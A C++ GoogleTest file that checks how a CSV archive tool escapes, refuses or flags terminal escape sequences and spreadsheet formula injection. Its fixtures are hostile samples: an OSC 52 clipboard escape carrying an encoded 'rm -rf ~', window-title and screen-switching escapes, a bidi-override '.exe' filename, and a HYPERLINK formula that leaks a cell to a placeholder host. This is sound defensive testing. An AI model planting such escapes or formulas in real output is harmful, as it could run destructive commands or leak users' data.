// Fields that came from others, through the real executable: control characters shown escaped
// at a terminal and in every report, refused by the import unless asked for, told by check;
// fields that a spreadsheet would misread named by the export, and its spreadsheet-safe form.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/wait.h>
#include <termios.h>
#include <unistd.h>

#include <cerrno>
#include <cstdlib>
#include <string>

#include "companion.h"

namespace {

using namespace harness;
using companion::errors;
using companion::run_csv;

// An escape that renames the window, one that fills the clipboard, the alternate screen.
const std::string kHostile = "Doom\x1B]0;pwned\x07";
const std::string kClipboard = "\x1B]52;c;cm0gLXJmIH4=\x07";
const std::string kShownHostile = "Doom\\x1B]0;pwned\\x07";

// Runs the companion in `directory` with its standard output on a new pseudo-terminal, in raw
// mode so that what it writes arrives untouched; returns the bytes that reached the terminal.
std::string at_a_terminal(const std::string& directory, const std::vector<std::string>& args,
                          int& status) {
  int master = ::posix_openpt(O_RDWR | O_NOCTTY);
  EXPECT_GE(master, 0);
  EXPECT_EQ(::grantpt(master), 0);
  EXPECT_EQ(::unlockpt(master), 0);
  std::string slave_name = ::ptsname(master);
  pid_t child = ::fork();
  if (child == 0) {
    int slave = ::open(slave_name.c_str(), O_RDWR | O_NOCTTY);
    if (slave < 0 || ::chdir(directory.c_str()) != 0) ::_exit(126);
    termios modes{};
    ::tcgetattr(slave, &modes);
    ::cfmakeraw(&modes);
    ::tcsetattr(slave, TCSANOW, &modes);
    int null = ::open("/dev/null", O_WRONLY);
    ::dup2(slave, 1);
    ::dup2(null, 2);
    std::vector<char*> argv = {const_cast<char*>(companion::kCsv)};
    for (const std::string& arg : args)
      argv.push_back(const_cast<char*>(arg.c_str()));
    argv.push_back(nullptr);
    ::execv(companion::kCsv, argv.data());
    ::_exit(127);
  }
  std::string got;
  int wait_status = 0;
  for (;;) {
    char buffer[4096];
    ssize_t n = ::read(master, buffer, sizeof buffer);
    if (n > 0) {
      got.append(buffer, static_cast<std::size_t>(n));
      continue;
    }
    if (n < 0 && errno == EINTR) continue;
    break;  // EIO once the child has closed its side
  }
  ::waitpid(child, &wait_status, 0);
  ::close(master);
  status = WIFEXITED(wait_status) ? WEXITSTATUS(wait_status) : -1;
  return got;
}

TEST(CsvForeignFields, AnExportShowsControlBytesEscapedAtATerminalAndAsTheyAreElsewhere) {
  ArchiveDir archive(game_record("3", "1990", "\x1B[6n", kHostile) +
                         game_record("4", "1990", "7", kClipboard + "\x1B[?1049h"),
                     "");
  int status = -1;
  std::string shown = at_a_terminal(archive.dir.path, {"export", "games"}, status);
  EXPECT_EQ(status, 0);
  EXPECT_EQ(shown, "mese,anno,voto,titolo\r\n3,1990,\\x1B[6n," + kShownHostile +
                       "\r\n4,1990,7,\\x1B]52;c;cm0gLXJmIH4=\\x07\\x1B[?1049h\r\n");
  EXPECT_EQ(shown.find('\x1B'), std::string::npos);
  // A pipe and a file feed programs, which need the bytes: the round trip keeps them.
  RunResult piped = run_csv(archive.dir.path, {"export", "games"});
  EXPECT_EQ(piped.status, 0) << piped.err;
  EXPECT_EQ(piped.out, "mese,anno,voto,titolo\r\n3,1990,\x1B[6n," + kHostile + "\r\n4,1990,7," +
                           kClipboard + "\x1B[?1049h\r\n");
  EXPECT_EQ(piped.err, "");
}

TEST(CsvForeignFields, AnImportRefusesControlBytesUnlessAskedAndTellsThemEscaped) {
  ArchiveDir archive(game_record("3", "1990", "9", "Doom"), "");
  write_file(archive.dir / "in.csv", "mese,anno,voto,titolo\r\n3,1990,9," + kHostile + "\r\n");
  RunResult refused = run_csv(archive.dir.path, {"import", "games", "in.csv", "--replace"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.err, errors({"in.csv:2:14: titolo: the control character 0x1B is refused, "
                                 "since it would act on a terminal that shows it "
                                 "(--allow-control takes it)",
                                 "in.csv: 1 bad row; nothing was imported"}));
  EXPECT_EQ(read_file(archive.dir / "games.dat"), game_record("3", "1990", "9", "Doom"));

  // The dry run that looks at it first shows the escape, never sends it.
  RunResult dry = run_csv(
      archive.dir.path, {"import", "games", "in.csv", "--replace", "--dry-run", "--allow-control"});
  EXPECT_EQ(dry.status, 0) << dry.err;
  EXPECT_EQ(dry.out.find('\x1B'), std::string::npos) << dry.out;
  EXPECT_NE(
      dry.out.find("record 1: titolo: \u00ABDoom\u00BB \u2192 \u00AB" + kShownHostile + "\u00BB\n"),
      std::string::npos)
      << dry.out;
  RunResult taken =
      run_csv(archive.dir.path, {"import", "games", "in.csv", "--replace", "--allow-control"});
  EXPECT_EQ(taken.status, 0) << taken.err;
  EXPECT_EQ(read_file(archive.dir / "games.dat"), game_record("3", "1990", "9", kHostile));

  // A bidirectional override or a byte order mark is named, never quoted as itself.
  write_file(archive.dir / "bidi.csv",
             "mese,anno,voto,titolo\r\n3,1990,\xEF\xBB\xBF,abc\xE2\x80\xAEgpj.exe\r\n");
  RunResult bidi = run_csv(archive.dir.path, {"import", "games", "bidi.csv"});
  EXPECT_EQ(bidi.status, 1);
  EXPECT_EQ(bidi.err, errors({"bidi.csv:2:8: voto: U+FEFF is not in code page 437",
                              "bidi.csv: 1 bad row; nothing was imported"}));
}

TEST(CsvForeignFields, CheckTellsTheFieldsThatHoldControlCharacters) {
  ArchiveDir archive(
      game_record("3", "1990", "9", "Zelda") + game_record("3", "1990", "\x1B[6n", kHostile),
      prev_record("5", "\x07", "ok"));
  RunResult r = run_csv(archive.dir.path, {"check"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, companion::report_lines(
                       {"games.dat: record 2: voto: control characters: \u00AB\\x1B[6n\u00BB",
                        "games.dat: record 2: titolo: control characters: \u00AB" + kShownHostile +
                            "\u00BB",
                        "games.dat: 2 records, regular; 2 fields hold control characters",
                        "prev.dat: record 1: anno: control characters: \u00AB\\x07\u00BB",
                        "prev.dat: 1 record, regular; 1 field holds control characters"}));
  RunResult fixed = run_csv(archive.dir.path, {"check", "--fix"});
  EXPECT_EQ(fixed.status, 0) << fixed.err;
  EXPECT_NE(fixed.out.find("games.dat: control characters are left as they are by --fix"),
            std::string::npos)
      << fixed.out;
  EXPECT_EQ(read_file(archive.dir / "games.dat"), archive.games);
}

TEST(CsvForeignFields, AnExportNamesTheFieldsASpreadsheetWouldTakeAsAFormulaOrANumber) {
  std::string games =
      game_record("3", "1990", "9", "\tTab") + game_record("3", "1990", "9", "\rCR");
  for (const char* title : {"=1+1", "+39", "-2", "@SUM(A1)", "=5"})
    games += game_record("04", "1990", "9", title);
  ArchiveDir archive(games, "");
  RunResult r = run_csv(archive.dir.path, {"export", "games", "out.csv"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.err,
            errors({"out.csv: 7 fields begin as a formula does (= + - @, a tab or a CR first), "
                    "which a spreadsheet may run: record 1 (row 2): titolo: \u00AB\\x09Tab\u00BB; "
                    "record 2 (row 3): titolo: \u00AB\\x0DCR\u00BB; record 3 (row 4): titolo: "
                    "\u00AB=1+1\u00BB; record 4 (row 5): titolo: \u00AB+39\u00BB; record 5 (row "
                    "6): titolo: \u00AB-2\u00BB; and 2 others",
                    "out.csv: 5 fields would be taken by a spreadsheet as a number or a date, "
                    "losing leading zeros: record 3 (row 4): mese: \u00AB"
                    "04\u00BB; record 4 (row 5): mese: \u00AB"
                    "04\u00BB; record 5 (row 6): mese: \u00AB"
                    "04\u00BB; record 6 (row 7): mese: \u00AB"
                    "04\u00BB; record 7 (row 8): mese: \u00AB"
                    "04\u00BB",
                    "out.csv: open it with every column as text to keep them, or export with "
                    "--spreadsheet-safe (see vekarchive-csv(1))"}));
}

TEST(CsvForeignFields, TheSpreadsheetSafeFormComesBackExactly) {
  const std::string games = game_record("03", "1990", "9", R"(=HYPERLINK("http://x/?"&A1;"c"))") +
                            game_record("3", "1/2", "+8", "'Allo 'Allo") +
                            game_record("4", "1990", "7", "It's") +
                            game_record("4", "1990", "7", "\tTab");
  ArchiveDir archive(games, "");
  RunResult r = run_csv(archive.dir.path, {"export", "games", "safe.csv", "--spreadsheet-safe"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(read_file(archive.dir / "safe.csv"),
            "'mese,'anno,'voto,'titolo\r\n"
            "'03,1990,9,\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"c\"\")\"\r\n"
            "3,'1/2,'+8,''Allo 'Allo\r\n"
            "4,1990,7,It's\r\n"
            "4,1990,7,'\tTab\r\n");
  EXPECT_EQ(r.err, errors({"safe.csv: in the spreadsheet-safe form, which is not the list byte "
                           "for byte: an apostrophe before each name of the header and before 6 "
                           "fields (each that a spreadsheet would take as a formula, a number or "
                           "a date, and each that begins with an apostrophe), so that a "
                           "spreadsheet keeps them as text; vekarchive-csv import takes the "
                           "apostrophes off again"}));
  ArchiveDir other(game_record("1", "1", "1", "other"), "");
  write_file(other.dir / "safe.csv", read_file(archive.dir / "safe.csv"));
  // The tab is a control character: taken since it is asked for.
  RunResult back =
      run_csv(other.dir.path, {"import", "games", "safe.csv", "--replace", "--allow-control"});
  EXPECT_EQ(back.status, 0) << back.err;
  EXPECT_EQ(back.out.rfind("games.dat: safe.csv is in the spreadsheet-safe form: each field's "
                           "leading apostrophe taken off\n",
                           0),
            0u)
      << back.out;
  EXPECT_EQ(read_file(other.dir / "games.dat"), games);
}

}  // namespace
